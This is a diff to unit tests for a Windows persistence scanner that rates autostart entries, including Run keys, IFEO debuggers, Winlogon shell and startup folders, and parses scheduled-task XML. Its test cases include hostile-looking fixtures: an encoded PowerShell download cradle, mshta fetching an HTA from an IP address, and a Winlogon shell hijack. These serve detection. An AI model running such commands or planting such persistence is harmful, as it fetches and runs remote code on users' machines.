@@ -184,23 +184,28 @@ TEST(AutostartRules, RateEachEntryByWhatItRuns)
         QString command;
         QString program;
         ExeKind kind;
-        bool isFile;
+        AutostartPlace where;
         Severity sev;
     } cases[] = {
         {"installed program", R"("C:\Program Files\Vendor\agent.exe" /tray)", R"(C:\Program Files\Vendor\agent.exe)",
-         {}, false, Severity::low},
+         {}, AutostartPlace::runKey, Severity::low},
         {"program in temp", R"(C:\Users\ada\AppData\Local\Temp\u.exe)", R"(C:\Users\ada\AppData\Local\Temp\u.exe)", {},
-         false, Severity::high},
-        {"program elsewhere", R"(D:\tools\t.exe)", R"(D:\tools\t.exe)", {}, false, Severity::medium},
+         AutostartPlace::runKey, Severity::high},
+        {"program elsewhere", R"(D:\tools\t.exe)", R"(D:\tools\t.exe)", {}, AutostartPlace::runKey, Severity::medium},
+        {"debugger that is an installed program", R"(C:\Program Files\dbg\dbg.exe)",
+         R"(C:\Program Files\dbg\dbg.exe)", {}, AutostartPlace::ifeo, Severity::high},
+        {"winlogon shell", R"(explorer.exe, C:\Users\Public\x.exe)", R"(C:\Windows\explorer.exe)", {},
+         AutostartPlace::winlogon, Severity::high},
         {"powershell with an encoded download", "powershell -enc " + cradle,
-         R"(C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe)", {"powershell.exe", ""}, false,
-         Severity::critical},
+         R"(C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe)", {"powershell.exe", ""},
+         AutostartPlace::runKey, Severity::critical},
         {"mshta from a URL", "mshta http://203.0.113.5/x.hta", R"(C:\Windows\System32\mshta.exe)", {"mshta.exe", ""},
-         false, Severity::critical},
-        {"cmd running a batch", R"(cmd /c C:\x.bat)", R"(C:\Windows\System32\cmd.exe)", {"cmd.exe", ""}, false,
-         Severity::high},
+         AutostartPlace::runKey, Severity::critical},
+        {"cmd running a batch", R"(cmd /c C:\x.bat)", R"(C:\Windows\System32\cmd.exe)", {"cmd.exe", ""},
+         AutostartPlace::runKey, Severity::high},
         {"batch file in a startup folder", R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\StartUp\a.bat)",
-         R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\StartUp\a.bat)", {}, true, Severity::high},
+         R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\StartUp\a.bat)", {},
+         AutostartPlace::startupFolder, Severity::high},
     };
     for (const Case& c : cases) {
         AutostartEntry e;
@@ -209,13 +214,29 @@ TEST(AutostartRules, RateEachEntryByWhatItRuns)
         e.command = c.command;
         e.program = c.program;
         e.kind = c.kind;
-        e.isFile = c.isFile;
+        e.where = c.where;
         const WinFinding f = judgeAutostart(e, folders(), false);
         EXPECT_EQ(f.severity, c.sev) << c.name;
         EXPECT_EQ(f.source, Source::persistence) << c.name;
         EXPECT_TRUE(f.extra.contains(QStringLiteral("Entry: x"))) << c.name;
     }
     EXPECT_EQ(programOfCommand(QStringLiteral(R"(  "C:\a b\c.exe" -x)")), QStringLiteral(R"(C:\a b\c.exe)"));
+}
+
+TEST(AutostartRules, TaskCommandIsTheFirstProgramActionInEitherEncoding)
+{
+    const QString xml = QStringLiteral(
+        "<?xml version=\"1.0\" encoding=\"UTF-16\"?>\r\n<Task><Actions Context=\"Author\">"
+        "<ComHandler><ClassId>{1}</ClassId></ComHandler>"
+        "<Exec>\r\n  <Command>%SystemRoot%\\System32\\cmd.exe</Command>\r\n"
+        "  <Arguments>/c &quot;C:\\a b\\x.bat&quot; &amp; exit</Arguments></Exec>"
+        "<Exec><Command>second.exe</Command></Exec></Actions></Task>");
+    const QString want = QStringLiteral(R"("%SystemRoot%\System32\cmd.exe" /c "C:\a b\x.bat" & exit)");
+    QByteArray utf16("\xff\xfe", 2);
+    utf16.append(reinterpret_cast<const char*>(xml.utf16()), xml.size() * 2);
+    EXPECT_EQ(taskCommand(utf16), want);
+    EXPECT_EQ(taskCommand(xml.toUtf8()), want);
+    EXPECT_EQ(taskCommand("<Task><Actions><ComHandler><ClassId>{1}</ClassId></ComHandler></Actions></Task>"), QString());
 }
 
 TEST(HostsRules, ParseEntriesAndRateRedirectsAboveBlocks)
